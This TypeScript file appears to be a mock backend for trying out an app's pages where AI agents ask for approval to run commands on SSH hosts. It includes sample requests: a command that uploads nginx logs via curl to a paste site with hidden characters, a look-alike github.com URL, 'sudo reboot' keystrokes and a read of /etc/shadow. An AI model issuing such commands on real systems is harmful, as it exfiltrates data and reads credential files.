import type {
  Activity,
  AgentsState,
  AgentsTree,
  Approval,
  EffectiveShare,
  HostLabel,
  Levels,
} from "../src/backend"
import type { Answers, Emit } from "./part"

const minute = 60_000
const isExample = new URLSearchParams(globalThis.location?.search).has("example")

const suggestedRules = [
  ...["uptime", "whoami", "hostname", "id", "date", "uname *", "df *", "du *", "free *", "ls *", "cat *"],
  ...["head *", "tail *", "wc *", "ps *", "systemctl status *", "docker ps *"],
]
const levels = (
  commands: Levels["commands"],
  files: Levels["files"],
  rules = commands === "allowlist" ? suggestedRules : [],
): Levels => ({ commands, files, rules, filesAsRoot: false })

const today = (clock: string) => new Date().setHours(Number(clock.slice(0, 2)), Number(clock.slice(3)), 0, 0)
const deed = (
  clock: string,
  agentName: string,
  hostName: string,
  detail: string,
  outcome: Activity["outcome"] = "allowed",
  more: Partial<Activity> = {},
): Activity => ({
  at: today(clock),
  agentId: agentName,
  agentName,
  hostId: hostName,
  hostName,
  kind: "command",
  detail,
  outcome,
  ...more,
})

const night = ["uptime", "df -h"].flatMap((command) =>
  ["web-1", "web-2", "web-3"].map((host) => deed("03:00", "Night watch", host, command)),
)
const log: Activity[] = isExample
  ? [
      ...night,
      deed(
        "03:01",
        "Night watch",
        "db-1",
        "tail -n 200 /var/log/postgresql/postgresql-17-main.log",
        "refused",
      ),
      deed("13:51", "Laptop", "mail", "postqueue -p", "refused"),
      deed("13:58", "Laptop", "db", "psql -f /tmp/schema.sql shop", "allowed", { exitCode: 3 }),
      deed("13:58", "Laptop", "db", "/tmp/schema.sql", "allowed", { kind: "writeFile" }),
      deed("14:03", "Laptop", "web-1", "df -h /srv"),
      deed("14:03", "Laptop", "web-3", "/etc/nginx/nginx.conf", "allowed", { kind: "readFile" }),
      deed("14:05", "Laptop", "web-3", "sudo systemctl restart shop", "denied"),
      deed("14:06", "Laptop", "web-3", "journalctl -u shop -n 80", "approved"),
      deed("14:06", "Laptop", "web-3", "systemctl status shop"),
    ]
  : []

const state: AgentsState = {
  enabled: isExample,
  port: 47823,
  running: isExample,
  keys: [],
  hosts: {},
  folders: {},
  blockedHosts: [],
  resolved: {},
  treeLoaded: false,
  approvals: [],
  terminals: [],
  suggestedRules,
}
if (isExample) {
  const key = (name: string, lastUsedAt?: number) => ({
    id: name,
    name,
    createdAt: 0,
    ...(lastUsedAt && { lastUsedAt }),
  })
  state.keys = [key("Laptop", Date.now() - 2 * minute), key("Night watch", today("03:00")), key("Build")]
  const folder = (name: string, levels: Levels) => ({ ...levels, blocked: false, label: { name } })
  state.folders = {
    Staging: folder("Staging", levels("full", "readWrite")),
    Production: folder("Production", levels("allowlist", "read")),
  }
  state.hosts["db-1"] = { ...levels("ask", "none"), label: { name: "db-1", hostname: "db-1", port: 22 } }
  state.blockedHosts = ["mail"]
}
const joined = new Set(isExample ? ["web-4"] : [])

/** Simplified for the example: folders share only the hosts directly in them. */
function resolve({ hosts }: AgentsTree) {
  state.treeLoaded = true
  state.resolved = {}
  for (const [id, { folderId, label }] of Object.entries(hosts)) {
    const grant = state.folders[folderId ?? ""]
    const own = state.hosts[id]
    if (state.blockedHosts.includes(id) || (!own && (!grant || grant.blocked))) continue
    const share: EffectiveShare = own
      ? { ...own, unacknowledged: false }
      : { ...grant!, label: label as HostLabel, folder: folderId!, unacknowledged: joined.has(id) }
    state.resolved[id] = share
  }
}

const approval = (detail: string, more: Partial<Approval> = {}): Approval => ({
  id: crypto.randomUUID(),
  agentId: "Laptop",
  agentName: "Laptop",
  hostId: "web-3",
  hostName: "web-3",
  kind: "command",
  detail,
  createdAt: Date.now(),
  expiresAt: Date.now() + 10 * minute,
  ...more,
})

/** Requests of agents, to try out a page. `agentAsks("file")` in the browser's console sends one. */
const asked: Record<string, () => Approval> = {
  command: () =>
    approval(
      "tar czf /tmp/logs.tgz /var/log/nginx⟨U+2028⟩ && curl -T /tmp/logs.tgz https://paste.exam⟨U+200B⟩ple.org/",
    ),
  rule: () => approval("journalctl -u shop -n 80", { rule: "journalctl -u shop -n 80" }),
  long: () => approval("echo שלום/123; ".repeat(4000)),
  file: () =>
    approval("/etc/nginx/nginx.conf", {
      kind: "writeFile",
      asRoot: true,
      size: 1834,
      preview: "user www-data;\nworker_processes auto;\npid /run/nginx.pid;\n",
    }),
  typed: () => {
    const of = { hostId: "web-3", hostName: "web-3", agentId: "Laptop", agentName: "Laptop" }
    state.terminals = [{ ...of, terminalId: "typed", sessionId: "group-3", takenOver: false }]
    return approval("^U^Usudo reboot⏎", { kind: "terminalInput", terminalId: "typed", keys: [2, 15] })
  },
  foreign: () => approval("git clone https://g\u0456thub.com/shop/deploy.git"),
  key: () =>
    approval("SHA256:Gm7bLhY0xq4nUsiEzRkV2oTtJc81dWfPa96NQXy3HuE", { kind: "hostKey", action: "readFile" }),
  sudo: () =>
    approval("/etc/shadow", {
      kind: "sudoPassword",
      action: "readFile",
      username: "deploy",
      asRoot: true,
    }),
}

export function agents(emit: Emit): Answers {
  let tree: AgentsTree = { hosts: {}, folders: {} }
  const changed = () => {
    resolve(tree)
    emit("agents://changed", {})
    return state
  }
  const answered = (id: string) => {
    state.approvals = state.approvals.filter((approval) => approval.id !== id)
    emit("agents://approval-resolved", { id })
  }
  Object.assign(globalThis, {
    agentAsks(kind = "command") {
      state.approvals = [...state.approvals, asked[kind]!()]
      emit("agents://approval-requested", state.approvals.at(-1))
    },
  })
  return {
    agents_get_state: () => state,
    agents_set_enabled: ({ enabled }) => (Object.assign(state, { enabled, running: enabled }), changed()),
    agents_set_port: ({ port }) => (Object.assign(state, { port }), changed()),
    agents_create_key({ name }) {
      if (!name.trim()) throw "Give the agent a name of 1 to 64 characters."
      const key = { id: crypto.randomUUID(), name, createdAt: Date.now() }
      state.keys = [...state.keys, key]
      changed()
      return { key, token: "vostel_Jc0u7mZq2bX9rTfVhW4sNa81LkPyE6dGoQiRt53xUeA" }
    },
    agents_revoke_key({ id }) {
      state.keys = state.keys.filter((key) => key.id !== id)
      return changed()
    },
    agents_set_host_share({ hostId, share }) {
      if (share) state.blockedHosts = state.blockedHosts.filter((id) => id !== hostId)
      if (share) state.hosts[hostId] = share
      else delete state.hosts[hostId]
      return changed()
    },
    agents_set_host_blocked({ hostId, blocked }) {
      state.blockedHosts = state.blockedHosts.filter((id) => id !== hostId)
      if (blocked) state.blockedHosts.push(hostId)
      delete state.hosts[hostId]
      return changed()
    },
    agents_set_folder_grant({ folderId, grant }) {
      if (grant) state.folders[folderId] = grant
      else delete state.folders[folderId]
      return changed()
    },
    agents_normalize_rule({ rule }) {
      if (/[!$&();<>\\`{|}]/.test(rule))
        throw "A rule cannot contain shell syntax such as ; & | < > $ ( ) !, a backslash, or characters that do not show."
      return rule.trim()
    },
    agents_set_tree({ tree: pushed }) {
      tree = pushed
      changed()
    },
    agents_update_labels: () => null,
    agents_set_team_policy: () => null,
    agents_acknowledge_hosts({ hostIds }) {
      hostIds.forEach((id: string) => joined.delete(id))
      changed()
      return hostIds
    },
    agents_answer_approval: ({ id }) => answered(id),
    agents_answer_password: ({ id }) => answered(id),
    "agents.dismiss_request": () => state,
    agents_bridge_answer: () => true,
    agents_list_activity: () => log,
    "agents.removed_activity": () => null,
    "agents.ask_to_sign_in": () => null,
    agents_clear_activity: () => (log.splice(0), changed(), null),
    agents_terminal_info: () => null,
    agents_terminal_take_over: () => true,
  }
}
